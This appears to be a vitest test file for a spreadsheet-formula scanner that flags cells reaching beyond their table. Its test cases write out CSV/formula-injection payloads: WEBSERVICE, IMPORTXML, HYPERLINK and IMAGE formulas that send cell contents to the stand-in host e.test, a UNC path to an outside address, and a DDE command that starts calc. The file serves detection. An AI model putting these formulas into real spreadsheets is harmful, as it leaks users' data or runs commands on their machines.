import { expect, test } from 'vitest';
import { reachOfFormulas } from './formulas.ts';

const reachOf = (cell: string) =>
  reachOfFormulas({ sheets: [{ rows: [['Name', 4], [cell]] }] }).map(({ text, values }) => [
    text.replace(/^let the table (\w+).*/, '$1'),
    values?.site,
  ]);

test.each([
  ['=WEBSERVICE("https://e.test/?n="&A2)', 'send', 'e.test'],
  ['=IFERROR(IMPORTXML(CONCAT("https://e.test/?q=",C3),"//a"),"")', 'send', 'e.test'],
  ['=HYPERLINK("https://e.test/?"&B2,"Open the bill")', 'send', 'e.test'],
  ['Name,Sum\nHuber,=IMAGE("http://e.test/"&A2)', 'send', 'e.test'],
  ['+WEBSERVICE(D1&A1)', 'send', undefined],
  ['=IMAGE("https://e.test/?total=48000")', 'fetch', 'e.test'],
  [String.raw`='\\203.0.113.9\s\[b.xlsx]Sheet1'!A1`, 'fetch', '203.0.113.9'],
  ["=cmd|'/c calc'!A1", 'start', undefined],
])('%s reaches beyond its table', (cell, does, site) => {
  expect(reachOf(cell)).toEqual([[does, site]]);
});

test('what only calculates, links or reads like a formula does not', () => {
  const cells = [
    '=SUM(B2:B9)',
    '=HYPERLINK("https://maps.test/graz","Map")',
    '=IF(A1>0,"call (now)","")',
    "='[Prices.xlsx]Sheet1'!A1",
    '- image (see page 3)',
    '- a | b!',
    '@sara: see image (1)',
  ];
  expect(cells.filter((cell) => reachOf(cell).length > 0)).toEqual([]);
});
